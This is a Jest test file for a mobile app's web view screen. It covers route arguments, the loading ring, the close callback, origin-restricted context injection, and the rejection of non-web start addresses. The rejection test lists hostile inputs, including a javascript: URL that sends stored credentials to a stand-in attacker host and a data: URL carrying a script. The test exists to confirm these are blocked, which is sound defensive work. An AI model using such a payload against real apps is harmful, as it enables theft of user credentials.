/*
 * Opens the web view screen through the same functions a feature calls, then renders the page they
 * pushed. The helper plays the navigator: it records the push, runs the page's binding and
 * provides the route scope in which the screen looks up its controller. The tests cover the pushed
 * arguments, the loading ring, the closing callback, the script given to the web view, and start
 * addresses that open nothing.
 */
import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { PaperProvider } from 'react-native-paper';

import { TestPushService } from '../../../../test_support/api_client_harness';
import { RecordingNavigator } from '../../../../test_support/recording_navigator';
import { testFlavor } from '../../../../test_support/test_flavor';
import { Logger } from '../../../common/utils/logger/logger';
import type { LogEvent } from '../../../common/utils/logger/log_event';
import { createMemoryPlatform } from '../../../platform/memory_platform';
import type { Flavor } from '../../environment/flavor';
import { registerCoreServices } from '../../app/core_services';
import type { PageInfo } from '../../common/bindings/navigator';
import { AppContext, RouteScopeContext } from '../../common/bindings/route_scope';
import { ServiceLocator } from '../../common/locator/service_locator';
import { PushService } from '../../services/push/push_service';
import { toScreenWithUrl, toScreenWithWebView } from './web_view_page';

/** Opens the screen as a feature would and shows the route the navigator was given. */
async function show(
  open: (pusher: { push: (page: PageInfo, args: unknown) => void }) => void,
  flavor: Partial<Flavor> = { webContextOrigins: ['https://forms.district.example'] },
) {
  const platform = createMemoryPlatform({ http: { send: () => new Promise<never>(() => {}) } });
  const locator = new ServiceLocator((callback) => setTimeout(callback, 0));
  const navigator = new RecordingNavigator();
  locator.put(new TestPushService(), { as: [PushService] });
  await registerCoreServices({ locator, navigator, flavor: testFlavor(flavor), platform });

  // The opener gets a stand-alone recorder instead of the navigator, so the page and its arguments
  // can be taken out and mounted by hand.
  const pushed: { page: PageInfo; args: unknown }[] = [];
  open({ push: (page, args) => pushed.push({ page, args }) });
  // Expects exactly one push. If the opener pushed nothing, this destructuring throws and the test
  // fails here.
  const [{ page, args }] = pushed as [{ page: PageInfo; args: unknown }];
  // Runs the binding before the render, because the screen needs its controller to exist. The
  // controller is put under "route-1", the same scope the provider below names; a different name
  // would keep the screen from finding it.
  page.binding.dependencies({
    locator,
    navigator,
    args,
    route: navigator.routeHandle('route-1'),
    put: (controller) => locator.put(controller, { scope: 'route-1' }),
  });
  // Capitalized because JSX takes a lower-case name for a built-in element, not for a component.
  const Screen = page.page;
  render(
    <PaperProvider>
      <AppContext.Provider value={{ locator, navigator }}>
        <RouteScopeContext.Provider value={{ scope: 'route-1', args }}>
          <Screen />
        </RouteScopeContext.Provider>
      </AppContext.Provider>
    </PaperProvider>,
  );
  // The screen's code arrives with its first use.
  await act(async () => {});
  return { page, args, locator };
}

/**
 * Asks for the context script every time, so whether a page gets it depends on the origins in the
 * flavor.
 */
const pushAndShow = (url: string, options: { title?: string } = {}, flavor?: Partial<Flavor>) =>
  show((pusher) => toScreenWithUrl(pusher, url, true, options), flavor);

describe('WebViewScreen', () => {
  it('is pushed under its own route with the URL and the context flag', async () => {
    const { page, args } = await pushAndShow('https://forms.district.example/f/1', {
      title: 'Form',
    });
    // The route name is not passed by the caller; it comes with the page.
    expect(page.routeName).toBe('/WebViewScreen');
    expect(args).toMatchObject({
      title: 'Form',
      view: {
        startUrl: 'https://forms.district.example/f/1',
        injectContext: true,
        disableNonMainFrameRequests: false,
      },
    });
    expect(screen.getByText('Form')).toBeTruthy();
  });

  it('shows the loading ring until the first page has loaded, and not for later pages', async () => {
    await pushAndShow('https://forms.district.example/f/1');
    const view = screen.getByTestId('web-view');
    expect(screen.queryByTestId('progress-indicator')).not.toBeNull();
    // The first finished load sets the controller's flag, which nothing sets back. The start of a
    // later load therefore leaves the ring away.
    await act(async () => fireEvent(view, 'loadEnd'));
    expect(screen.queryByTestId('progress-indicator')).toBeNull();
    await act(async () => fireEvent(view, 'loadStart'));
    expect(screen.queryByTestId('progress-indicator')).toBeNull();
  });

  it('tells whoever opened it when its route leaves the stack', async () => {
    const onClosed = jest.fn();
    const { locator } = await show((pusher) =>
      toScreenWithWebView(pusher, { startUrl: 'https://sso.district.example/start' }, { onClosed }),
    );
    expect(onClosed).not.toHaveBeenCalled();
    // Deleting the scope closes the controllers in it, and the controller's onClose calls the
    // opener's callback. No back navigation is involved, so the callback depends only on the route
    // going away.
    act(() => locator.deleteScope('route-1'));
    expect(onClosed).toHaveBeenCalledTimes(1);
  });

  it('gives the view the bridge and the context script for its own origin only', async () => {
    await pushAndShow('https://forms.district.example/f/1');
    const script = screen.getByTestId('web-view').props
      .injectedJavaScriptBeforeContentLoaded as string;
    // The script carries the origin alone, as a quoted string: the closing quote follows the host,
    // without the path "/f/1".
    expect(script).toContain('"https://forms.district.example"');
    expect(script).toContain('app_context');
    expect(screen.getByTestId('web-view').props.mixedContentMode).toBe('never');
  });

  it('gives a page of a host the build does not list no context', async () => {
    // The same address as in the test before, but with an empty list of origins, so the difference
    // comes from the build's flavor alone.
    await pushAndShow('https://forms.district.example/f/1', {}, { webContextOrigins: [] });
    const view = screen.getByTestId('web-view');
    // A script is still injected, only without the context; the check needs a string and would
    // fail on undefined.
    expect(view.props.injectedJavaScriptBeforeContentLoaded as string).not.toContain('app_context');
    expect(view.props.mixedContentMode).toBe('always');
  });

  // None of these is an http or https address, so no start can be derived from the view and the
  // function returns before it pushes. The last one has no scheme at all.
  it.each([
    'javascript:fetch("https://evil.example/?" + localStorage.getItem("credentials"))',
    'data:text/html,<script>parent.document.title = "x"</script>',
    'file:///data/user/0/app/files/olv_cache/Default.json',
    'not a url',
  ])('opens nothing for a start address that is not a web address: %s', (url) => {
    const pushed: unknown[] = [];
    const logged: string[] = [];
    const listen = (event: LogEvent) => logged.push(event.message);
    Logger.addListener(listen);
    // The listener goes even if the call throws, so it cannot collect messages from later tests.
    try {
      toScreenWithUrl({ push: (page) => pushed.push(page) }, url, true, { title: 'Form' });
    } finally {
      Logger.removeListener(listen);
    }
    expect(pushed).toEqual([]);
    // One line says why, and it does not carry the address.
    expect(logged).toHaveLength(1);
    expect(logged[0]).toContain('not a web address');
    // Takes the 11 characters after the first colon as a sample of the address: for the file
    // address that is "///data/use". Without a colon indexOf gives -1, so the slice starts at 0
    // and "not a url" is checked whole.
    expect(logged[0]).not.toContain(url.slice(url.indexOf(':') + 1, url.indexOf(':') + 12));
  });
});
